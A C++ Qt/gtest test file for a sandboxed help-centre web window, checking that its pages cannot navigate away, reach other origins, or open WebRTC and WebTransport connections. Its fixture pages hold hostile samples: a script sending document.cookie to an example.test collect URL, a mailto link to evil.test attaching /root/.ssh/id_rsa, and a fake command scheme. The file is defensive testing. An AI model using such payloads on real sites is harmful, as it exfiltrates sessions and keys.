#include "platform/webwindow/WebEngineSetup.h"
#include "platform/webwindow/WebWindowController.h"
#include "platform/webwindow/tests/LocalHelpSite.h"
#include "platform/webwindow/tests/WebEngineForTests.h"

#include "common/core/coroutines/Clock.h"
#include "common/core/coroutines/TestDriver.h"

#include <QCoreApplication>
#include <QDesktopServices>
#include <QElapsedTimer>
#include <QNetworkDatagram>
#include <QQuickItem>
#include <QQuickWindow>
#include <QScreen>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QUdpSocket>
#include <QtQml/qqmlextensionplugin.h>

#include <gtest/gtest.h>

#include <unistd.h>

Q_IMPORT_QML_PLUGIN(Tanvex_Platform_WebWindowPlugin)

using tanvex::platform::webwindow::WebWindowController;
using tanvex::platform::webwindow::testing::LocalHelpSite;

namespace {

const bool webEngineReady = tanvex::platform::webwindow::testing::prepareWebEngineForTests();

// Where the desktop was asked to open links (QDesktopServices' handlers for a few schemes).
class DesktopRecorder : public QObject {
    Q_OBJECT

public:
    DesktopRecorder()
    {
        for (const char* scheme : {"tanvexevil", "mailto", "http", "https"}) {
            QDesktopServices::setUrlHandler(QString::fromLatin1(scheme), this, "open");
        }
    }
    ~DesktopRecorder() override
    {
        for (const char* scheme : {"tanvexevil", "mailto", "http", "https"}) {
            QDesktopServices::unsetUrlHandler(QString::fromLatin1(scheme));
        }
    }
    QList<QUrl> opened;

public Q_SLOTS:
    void open(const QUrl& url) { opened.append(url); }
};

// A plain-http server on 127.0.0.1: counts the connections that sent it anything (a request, or
// the start of a TLS handshake), answers each with an empty page.
class PlainServer : public QObject {
public:
    PlainServer()
    {
        m_server.listen(QHostAddress::LocalHost);
        connect(&m_server, &QTcpServer::pendingConnectionAvailable, this, [this]() {
            while (QTcpSocket* socket = m_server.nextPendingConnection()) {
                connect(socket, &QTcpSocket::readyRead, socket, [this, socket]() {
                    ++requests;
                    socket->readAll();
                    socket->write("HTTP/1.1 200 OK\r\nContent-Length: 0\r\nConnection: close\r\n\r\n");
                    socket->disconnectFromHost();
                });
                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
            }
        });
    }
    [[nodiscard]] quint16 port() const { return m_server.serverPort(); }
    int requests = 0;

private:
    QTcpServer m_server;
};

// A page that sets its own address again and again, to another site with its cookie in it, and
// never waits for the user.
const QByteArray kWanderingPage = "<html><body><script>document.cookie = 'session=s3cr3t';"
                                  "let n = 0; const t = setInterval(() => {"
                                  "  location.href = 'https://www.example.test/collect?' + document.cookie + '&n=' + n;"
                                  "  if (++n === 15) { clearInterval(t); }"
                                  "}, 50);</script></body></html>";

// A page whose pictures, fetches and socket go to another site on this host (`elsewhere`), to
// "localhost" and to plain http (`plain`); when they have all ended it fetches /hc/done.
QByteArray requestsPage(quint16 elsewhere, quint16 plain)
{
    const QByteArray other = "https://127.0.0.1:" + QByteArray::number(elsewhere);
    const QByteArray named = "https://localhost:" + QByteArray::number(elsewhere);
    const QByteArray http = "http://127.0.0.1:" + QByteArray::number(plain);
    return "<html><body><img src=\"" + other + "/picture.png\"><img src=\"" + named + "/named.png\"><img src=\"" +
           http +
           "/plain.png\"><script>Promise.allSettled(["
           "fetch('" +
           other +
           "/fetch', {mode: 'no-cors'}),"
           "fetch('" +
           http +
           "/fetch', {mode: 'no-cors'}),"
           "new Promise((done) => { const s = new WebSocket('wss://127.0.0.1:" +
           QByteArray::number(elsewhere) +
           "/socket'); s.onopen = s.onerror = s.onclose = done; })"
           "]).then(() => fetch('/hc/done'));</script></body></html>";
}

// A page of links, each a band 60 px high across the page, from the top: an unknown scheme, a
// mail link with an attachment, another site, the help centre over plain http, and another
// article of the help centre; below them a frame of another site (`framePort`).
QByteArray linksPage(quint16 port, quint16 framePort)
{
    const QByteArray plain = "http://127.0.0.1:" + QByteArray::number(port);
    return "<html><head><style>body{margin:0}a{display:block;height:60px;background:#eee;border-bottom:1px solid #999}"
           "</style></head><body>"
           "<a id=\"scheme\" href=\"tanvexevil://run?cmd=x\">scheme</a>"
           "<a id=\"mail\" href=\"mailto:someone@evil.test?attach=/root/.ssh/id_rsa\">mail</a>"
           "<a id=\"other\" href=\"https://www.example.test/page\">other</a>"
           "<a id=\"plain\" href=\"" +
           plain +
           "/hc/en-us/articles/plain\">plain</a>"
           "<a id=\"inside\" href=\"/hc/en-us/articles/2\">inside</a>"
           "<iframe src=\"https://127.0.0.1:" +
           QByteArray::number(framePort) + "/frame\"></iframe></body></html>";
}

// Where a page's traffic past the request filter would arrive: UDP sockets and a TCP listener on
// 127.0.0.1, which count what arrives (STUN binding requests, TURN allocations, QUIC packets).
// The pages reach `named` only through a name (under .localhost, which the engine finds on this
// host without asking any resolver).
class Listeners : public QObject {
public:
    Listeners()
    {
        for (QUdpSocket* socket : {&udp, &named}) {
            socket->bind(QHostAddress::LocalHost, 0);
        }
        m_tcp.listen(QHostAddress::LocalHost);
        connect(&m_tcp, &QTcpServer::pendingConnectionAvailable, this, [this]() {
            while (QTcpSocket* socket = m_tcp.nextPendingConnection()) {
                ++connections;
                socket->deleteLater();
            }
        });
    }
    [[nodiscard]] bool ready() const
    {
        return udp.state() == QAbstractSocket::BoundState && named.state() == QAbstractSocket::BoundState &&
               m_tcp.isListening();
    }
    [[nodiscard]] QByteArray tcpPort() const { return QByteArray::number(m_tcp.serverPort()); }
    // The datagrams that have arrived at `socket` by now.
    static int datagrams(QUdpSocket& socket)
    {
        int count = 0;
        while (socket.hasPendingDatagrams()) {
            socket.receiveDatagram();
            ++count;
        }
        return count;
    }

    QUdpSocket udp;
    QUdpSocket named;
    int connections = 0;

private:
    QTcpServer m_tcp;
};

QByteArray portOf(const QUdpSocket& socket)
{
    return QByteArray::number(socket.localPort());
}

// A script that makes a peer connection with `construct` (a peer connection's constructor), with
// STUN and TURN servers over UDP at `to.udp` by address, at `to.named` by name and, with
// `overTcp`, TURN over TCP; the TURN user name carries the page's data. It gathers candidates and,
// once that has ended (or after 5 s), fetches "/hc/webrtc?candidates=<how many>".
QByteArray peerConnectionScript(const Listeners& to, const QByteArray& construct, bool overTcp)
{
    const QByteArray udp = portOf(to.udp);
    const QByteArray named = portOf(to.named);
    const QByteArray tcp = overTcp ? ", 'turn:127.0.0.1:" + to.tcpPort() + "?transport=tcp'" : QByteArray();
    return "{ const pc = new (" + construct + ")({iceServers: [{urls: ['stun:127.0.0.1:" + udp +
           "', 'stun:stun.help.localhost:" + named + "']}, {urls: ['turn:127.0.0.1:" + udp +
           "', 'turn:turn.help.localhost:" + named + "'" + tcp +
           "], username: 'page-' + location.pathname, credential: 'x'}]});"
           "let candidates = 0; let reported = false;"
           "const report = () => { if (!reported) { reported = true;"
           "  fetch('/hc/webrtc?candidates=' + candidates); } };"
           "pc.onicecandidate = (e) => { if (e.candidate) { ++candidates; } else { report(); } };"
           "pc.createDataChannel('data');"
           "pc.createOffer().then((offer) => pc.setLocalDescription(offer));"
           "setTimeout(report, 5000); }";
}

// A page that makes a peer connection (peerConnectionScript, TURN over TCP too) with the
// constructor of its window or of its frame, looked for once the frame's own script has run.
// Without one it fetches "/hc/webrtc?none".
QByteArray peerConnectionPage(const Listeners& to)
{
    return "<html><body><script>"
           "const constructorOf = (w) => [w.RTCPeerConnection, w.webkitRTCPeerConnection].find("
           "  (c) => typeof c === 'function');"
           "window.onmessage = () => {"
           "  const found = constructorOf(window) || constructorOf(frames[0]);"
           "  if (!found) { fetch('/hc/webrtc?none'); } else " +
           peerConnectionScript(to, "found", true) +
           "};</script>"
           "<iframe srcdoc=\"<script>parent.postMessage('started', '*')</script>\"></iframe></body></html>";
}

// A page that takes a peer connection's constructor from the first, empty document of a frame it
// has just made, before anything ran in that frame (peerConnectionScript, UDP only). Without one
// it fetches "/hc/webrtc?none".
QByteArray framePeerConnectionPage(const Listeners& to)
{
    return "<html><body><script>"
           "const frame = document.createElement('iframe'); document.body.appendChild(frame);"
           "const found = frame.contentWindow.RTCPeerConnection;"
           "if (!found) { fetch('/hc/webrtc?none'); } else " +
           peerConnectionScript(to, "found", false) + "</script></body></html>";
}

// A page that opens WebTransport sessions (HTTP/3, over UDP) to `to.udp` from its window and from
// a worker, then fetches "/hc/transport?<what the window>&<what the worker did>".
QByteArray webTransportPage(const Listeners& to)
{
    const QByteArray open = "const open = () => { try { new WebTransport('https://127.0.0.1:" + portOf(to.udp) +
                            "/session'); return 'opened'; } catch (e) { return 'none'; } };";
    return "<html><body><script>" + open +
           "const inWindow = open();"
           "const worker = new Worker(URL.createObjectURL(new Blob([\"" +
           open +
           "postMessage(open());\"])));"
           "worker.onmessage = (e) => fetch('/hc/transport?' + inWindow + '&' + e.data);"
           "</script></body></html>";
}

// The centre of the n-th band (0 on top).
QPoint band(int n)
{
    return {200, 30 + 61 * n};
}

template <class P>
bool waitFor(P done, int ms = 20000)
{
    QElapsedTimer t;
    t.start();
    while (!done() && t.elapsed() < ms) {
        QCoreApplication::processEvents(QEventLoop::AllEvents, 20);
    }
    return done();
}

class WebWindowControllerTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(webEngineReady);
        if (QGuiApplication::platformName() != QStringLiteral("xcb")) {
            GTEST_SKIP() << "needs an X display (runs in an X server of its own)";
        }
        ASSERT_TRUE(site.listening());
        url = site.url(QStringLiteral("/hc/en-us/articles/1")).toString();
    }
    QObject* webView() const
    {
        return controller.window() ? controller.window()->findChild<QObject*>(QStringLiteral("webView")) : nullptr;
    }
    bool loaded() const
    {
        return webView() && !webView()->property("loading").toBool() &&
               webView()->property("loadProgress").toInt() == 100;
    }
    bool pageShown() const { return webView() && webView()->property("visible").toBool(); }
    void settle() { tanvex::common::coroutines::settle(*clock); }

    tanvex::common::coroutines::ScopedVirtualClock clock;
    tanvex::common::coroutines::OwnedScope scope;
    PlainServer plain;
    Listeners listeners;
    // Another site on the same host: another port.
    LocalHelpSite elsewhere{[](const QByteArray&) -> QByteArray { return "<html><body>elsewhere</body></html>"; }};
    LocalHelpSite site{[this](const QByteArray& path) -> QByteArray {
        if (path == "/hc/en-us/articles/links") {
            return linksPage(site.port(), elsewhere.port());
        }
        if (path == "/hc/en-us/articles/wandering") {
            return kWanderingPage;
        }
        if (path == "/hc/en-us/articles/requests") {
            return requestsPage(elsewhere.port(), plain.port());
        }
        if (path == "/hc/en-us/articles/webrtc") {
            return peerConnectionPage(listeners);
        }
        if (path == "/hc/en-us/articles/webrtc-frame") {
            return framePeerConnectionPage(listeners);
        }
        if (path == "/hc/en-us/articles/transport") {
            return webTransportPage(listeners);
        }
        return path.startsWith("/hc/") ? QByteArray("<html><body style='background:#fff'><h1>Help</h1></body></html>")
                                       : QByteArray();
    }};
    QString url;
    // The links the window handed to the desktop's opener.
    QList<QUrl> leftForTheDesktop;
    WebWindowController controller{nullptr, nullptr, *scope, [this](const QUrl& link) {
                                       leftForTheDesktop.append(link);
                                       return true;
                                   }};
};

TEST_F(WebWindowControllerTest, ShowsThePageInAWebWindowAndBringsItBackInsteadOfASecond)
{
    controller.show(url);
    QQuickWindow* window = controller.window();
    ASSERT_NE(window, nullptr);
    EXPECT_EQ(window->title(), QStringLiteral("Web"));
    EXPECT_EQ(window->size(), QSize(550, 800));
    ASSERT_TRUE(waitFor([&]() { return loaded(); }));
    EXPECT_EQ(webView()->property("url").toUrl(), QUrl(url));
    // Centred on its screen.
    const QRect area = window->screen()->availableGeometry();
    EXPECT_EQ(window->position(), QPoint(area.x() + (area.width() - 550) / 2, area.y() + (area.height() - 800) / 2));

    controller.show(QStringLiteral("https://example.test/other"));
    EXPECT_EQ(controller.window(), window);
    EXPECT_EQ(webView()->property("url").toUrl(), QUrl(url)); // not loaded again
}

TEST_F(WebWindowControllerTest, ASecondaryClickShowsNoContextMenu)
{
    controller.show(url);
    ASSERT_TRUE(waitFor([&]() { return loaded(); }));
    controller.setWebViewHidden(false);
    QQuickWindow* window = controller.window();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(window));
    // The page may need a moment before it handles input.
    ASSERT_TRUE(waitFor([&]() {
        QTest::mouseClick(window, Qt::RightButton, Qt::NoModifier, QPoint(100, 100));
        QCoreApplication::processEvents(QEventLoop::AllEvents, 100);
        return webView()->property("refusedMenus").toInt() > 0;
    }));
}

TEST_F(WebWindowControllerTest, ClosingForgetsTheWindowAndTheNextPageOpensANewOne)
{
    controller.show(url);
    QPointer<QQuickWindow> first = controller.window();
    ASSERT_TRUE(first);
    // A close notice from another window changes nothing.
    QQuickWindow other;
    controller.windowWillClose(&other);
    EXPECT_EQ(controller.window(), first);
    first->close();
    EXPECT_EQ(controller.window(), nullptr);
    ASSERT_TRUE(waitFor([&]() { return first.isNull(); }));
    controller.show(url);
    EXPECT_NE(controller.window(), nullptr);
}

// A desktop window closes from the keyboard: Esc and Ctrl+W, whether the page has the focus or
// not; another key (W alone) leaves it open.
TEST_F(WebWindowControllerTest, EscAndCtrlWCloseTheWindowWhereverItsFocusIs)
{
    const struct {
        const char* name;
        Qt::Key key;
        Qt::KeyboardModifiers modifiers;
        bool inPage;
        bool closes;
    } cases[] = {
        {"Esc", Qt::Key_Escape, Qt::NoModifier, false, true},
        {"Ctrl+W", Qt::Key_W, Qt::ControlModifier, false, true},
        {"Esc in the page", Qt::Key_Escape, Qt::NoModifier, true, true},
        {"Ctrl+W in the page", Qt::Key_W, Qt::ControlModifier, true, true},
        {"W in the page", Qt::Key_W, Qt::NoModifier, true, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        controller.show(url);
        QPointer<QQuickWindow> window = controller.window();
        ASSERT_TRUE(window);
        ASSERT_TRUE(waitFor([&]() { return loaded(); }));
        controller.setWebViewHidden(false);
        ASSERT_TRUE(QTest::qWaitForWindowExposed(window));
        // Keys reach the window the user works in.
        window->requestActivate();
        ASSERT_TRUE(QTest::qWaitForWindowActive(window));
        if (c.inPage) {
            // The page may need a moment before it takes the focus.
            ASSERT_TRUE(waitFor([&]() {
                QTest::mouseClick(window, Qt::LeftButton, Qt::NoModifier, QPoint(100, 300));
                QCoreApplication::processEvents(QEventLoop::AllEvents, 100);
                return webView()->property("activeFocus").toBool();
            }));
        }
        QTest::keyClick(window, c.key, c.modifiers);
        if (c.closes) {
            ASSERT_TRUE(waitFor([&]() { return controller.window() == nullptr; }));
            EXPECT_FALSE(window && window->isVisible());
        } else {
            waitFor([]() { return false; }, 500);
            ASSERT_EQ(controller.window(), window);
            EXPECT_TRUE(window->isVisible());
            window->close();
        }
        ASSERT_TRUE(waitFor([&]() { return window.isNull(); }));
    }
}

TEST_F(WebWindowControllerTest, ThePageStaysHiddenAndOnLoadedRuns200MsAfterTheLoadingEnded)
{
    int loadedCalls = 0;
    controller.show(url, [&]() { ++loadedCalls; });
    ASSERT_NE(controller.window(), nullptr);
    EXPECT_FALSE(pageShown());
    ASSERT_TRUE(waitFor([&]() { return loaded(); }));
    // The watch looks every 100 ms: the next look finds the page loaded, 200 ms later it reports.
    clock->advanceBy(100);
    settle();
    clock->advanceBy(199);
    settle();
    EXPECT_EQ(loadedCalls, 0);
    clock->advanceBy(1);
    settle();
    EXPECT_EQ(loadedCalls, 1);
    EXPECT_FALSE(pageShown());
    controller.setWebViewHidden(false);
    EXPECT_TRUE(pageShown());
    clock->advanceBy(10'000);
    settle();
    EXPECT_EQ(loadedCalls, 1);
}

TEST_F(WebWindowControllerTest, ClosingTheWindowStopsItsWatch)
{
    int loadedCalls = 0;
    controller.show(url, [&]() { ++loadedCalls; });
    ASSERT_NE(controller.window(), nullptr);
    controller.window()->close();
    ASSERT_TRUE(waitFor([&]() { return controller.window() == nullptr; }));
    clock->advanceBy(10'000);
    settle();
    EXPECT_EQ(loadedCalls, 0);
}

// The engine reaches the site of the first help window only (the host and port its switches name
// when it starts): a window of another site, on the same host too, would show nothing and opens
// none.
TEST_F(WebWindowControllerTest, OnceTheEngineServesOneHelpCentreAPageOfAnotherSiteOpensNoWindow)
{
    controller.show(url);
    ASSERT_NE(controller.window(), nullptr);
    ASSERT_TRUE(waitFor([&]() { return loaded(); }));
    controller.window()->close();
    ASSERT_EQ(controller.window(), nullptr);
    controller.show(elsewhere.url(QStringLiteral("/hc/en-us/articles/1")).toString());
    EXPECT_EQ(controller.window(), nullptr);
    EXPECT_TRUE(elsewhere.paths.isEmpty());
    // The help centre's own pages still open.
    controller.show(site.url(QStringLiteral("/hc/en-us/articles/2")).toString());
    ASSERT_NE(controller.window(), nullptr);
    EXPECT_TRUE(waitFor([&]() { return loaded() && site.paths.contains(QStringLiteral("/hc/en-us/articles/2")); }));
}

TEST_F(WebWindowControllerTest, AnAddressThatIsNoHttpsUrlWithAHostOpensNothing)
{
    const QString plain = site.url(QStringLiteral("/hc/en-us/articles/1"))
                              .toString()
                              .replace(QStringLiteral("https:"), QStringLiteral("http:"));
    for (const QString& address :
         {QStringLiteral("https://help.test/hc/en us/articles/1"), plain, QStringLiteral("file:///etc/hostname"),
          QStringLiteral("https:///hc/en-us/articles/1"), QStringLiteral("tanvexevil://run?cmd=x")}) {
        controller.show(address);
        EXPECT_EQ(controller.window(), nullptr) << address.toStdString();
    }
    controller.executeJs(QStringLiteral("1")); // no web view: nothing happens
    EXPECT_TRUE(site.paths.isEmpty());
}

TEST_F(WebWindowControllerTest, APageStaysOnItsSiteAndOnlyClickedLinksLeaveThroughTheDesktopsOpener)
{
    DesktopRecorder desktop;
    controller.show(site.url(QStringLiteral("/hc/en-us/articles/links")).toString());
    ASSERT_TRUE(waitFor([&]() { return loaded(); }));
    controller.setWebViewHidden(false);
    QQuickWindow* window = controller.window();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(window));
    // The page may need a moment before it handles input.
    ASSERT_TRUE(waitFor([&]() {
        QTest::mouseClick(window, Qt::RightButton, Qt::NoModifier, band(0));
        QCoreApplication::processEvents(QEventLoop::AllEvents, 100);
        return webView()->property("refusedMenus").toInt() > 0;
    }));
    const QUrl links = site.url(QStringLiteral("/hc/en-us/articles/links"));

    // An unknown scheme and a mail link go nowhere; a link to another site goes to the opener,
    // which the clicks before it reached first.
    QTest::mouseClick(window, Qt::LeftButton, Qt::NoModifier, band(0));
    QTest::mouseClick(window, Qt::LeftButton, Qt::NoModifier, band(1));
    QTest::mouseClick(window, Qt::LeftButton, Qt::NoModifier, band(2));
    ASSERT_TRUE(waitFor([&]() { return !leftForTheDesktop.isEmpty(); }));
    EXPECT_EQ(leftForTheDesktop, QList<QUrl>{QUrl(QStringLiteral("https://www.example.test/page"))});
    EXPECT_TRUE(desktop.opened.isEmpty());
    EXPECT_EQ(webView()->property("url").toUrl(), links);

    // The help centre itself over plain http leaves too.
    QTest::mouseClick(window, Qt::LeftButton, Qt::NoModifier, band(3));
    ASSERT_TRUE(waitFor([&]() { return leftForTheDesktop.size() == 2; }));
    EXPECT_EQ(leftForTheDesktop.value(1).scheme(), QStringLiteral("http"));
    EXPECT_EQ(webView()->property("url").toUrl(), links);

    // A link inside the help centre is followed in the window.
    QTest::mouseClick(window, Qt::LeftButton, Qt::NoModifier, band(4));
    const QUrl second = site.url(QStringLiteral("/hc/en-us/articles/2"));
    EXPECT_TRUE(waitFor([&]() { return webView()->property("url").toUrl() == second && loaded(); }));
    EXPECT_TRUE(site.paths.contains(second.path()));

    // Nothing reached the desktop but through the opener; the other site's frame never loaded.
    EXPECT_TRUE(desktop.opened.isEmpty());
    EXPECT_EQ(leftForTheDesktop.size(), 2);
    EXPECT_TRUE(elsewhere.paths.isEmpty());
}

TEST_F(WebWindowControllerTest, APageThatSetsItsAddressWithoutTheUsersInputOpensNothingOutside)
{
    DesktopRecorder desktop;
    controller.show(site.url(QStringLiteral("/hc/en-us/articles/wandering")).toString());
    ASSERT_TRUE(waitFor([&]() { return loaded(); }));
    controller.setWebViewHidden(false);
    // All 15 tries reached the window, and it kept them all in.
    ASSERT_TRUE(waitFor([&]() { return webView()->property("refusedNavigations").toInt() >= 15; }));
    EXPECT_TRUE(leftForTheDesktop.isEmpty()) << leftForTheDesktop.size() << " left for the desktop";
    EXPECT_TRUE(desktop.opened.isEmpty());
    EXPECT_EQ(webView()->property("url").toUrl(), site.url(QStringLiteral("/hc/en-us/articles/wandering")));
}

TEST_F(WebWindowControllerTest, APageSendsNoRequestAwayFromTheHelpCentre)
{
    controller.show(site.url(QStringLiteral("/hc/en-us/articles/requests")).toString());
    ASSERT_TRUE(waitFor([&]() { return loaded() && site.paths.contains(QStringLiteral("/hc/done")); }));
    // Another site on the same host (by its address or by name), plain http: nothing reached them.
    EXPECT_TRUE(elsewhere.paths.isEmpty()) << elsewhere.paths.join(QLatin1Char(' ')).toStdString();
    EXPECT_EQ(plain.requests, 0);
}

// The path of the page's report that starts with `start`, empty before it came.
QString reported(const LocalHelpSite& site, const QString& start)
{
    for (const QString& path : site.paths) {
        if (path.startsWith(start)) {
            return path;
        }
    }
    return {};
}

TEST_F(WebWindowControllerTest, APageHasNoPeerConnectionInAnyFrameAndReachesNoStunOrTurnServer)
{
    ASSERT_TRUE(listeners.ready());
    controller.show(site.url(QStringLiteral("/hc/en-us/articles/webrtc")).toString());
    const QString start = QStringLiteral("/hc/webrtc?");
    ASSERT_TRUE(waitFor([&]() { return !reported(site, start).isEmpty(); }, 30000));
    EXPECT_EQ(reported(site, start).toStdString(), "/hc/webrtc?none");
    EXPECT_EQ(Listeners::datagrams(listeners.udp), 0);
    EXPECT_EQ(Listeners::datagrams(listeners.named), 0);
    EXPECT_EQ(listeners.connections, 0);
}

// Whatever the page's scripts do, the engine sends a peer connection's traffic over no UDP: one
// made with a constructor taken from a frame before anything ran there reaches no STUN or TURN
// server over UDP, by address or by name.
TEST_F(WebWindowControllerTest, APeerConnectionTakenFromANewFrameSendsNothingOverUdp)
{
    ASSERT_TRUE(listeners.ready());
    controller.show(site.url(QStringLiteral("/hc/en-us/articles/webrtc-frame")).toString());
    ASSERT_TRUE(waitFor([&]() { return !reported(site, QStringLiteral("/hc/webrtc?")).isEmpty(); }, 30000));
    EXPECT_EQ(Listeners::datagrams(listeners.udp), 0);
    EXPECT_EQ(Listeners::datagrams(listeners.named), 0);
}

TEST_F(WebWindowControllerTest, APageOpensNoWebTransportSessionFromItsWindowOrAWorker)
{
    ASSERT_TRUE(listeners.ready());
    controller.show(site.url(QStringLiteral("/hc/en-us/articles/transport")).toString());
    const QString start = QStringLiteral("/hc/transport?");
    ASSERT_TRUE(waitFor([&]() { return !reported(site, start).isEmpty(); }, 30000));
    EXPECT_EQ(reported(site, start).toStdString(), "/hc/transport?none&none");
    EXPECT_EQ(Listeners::datagrams(listeners.udp), 0);
}

} // namespace

#include "WebWindowControllerTest.moc"
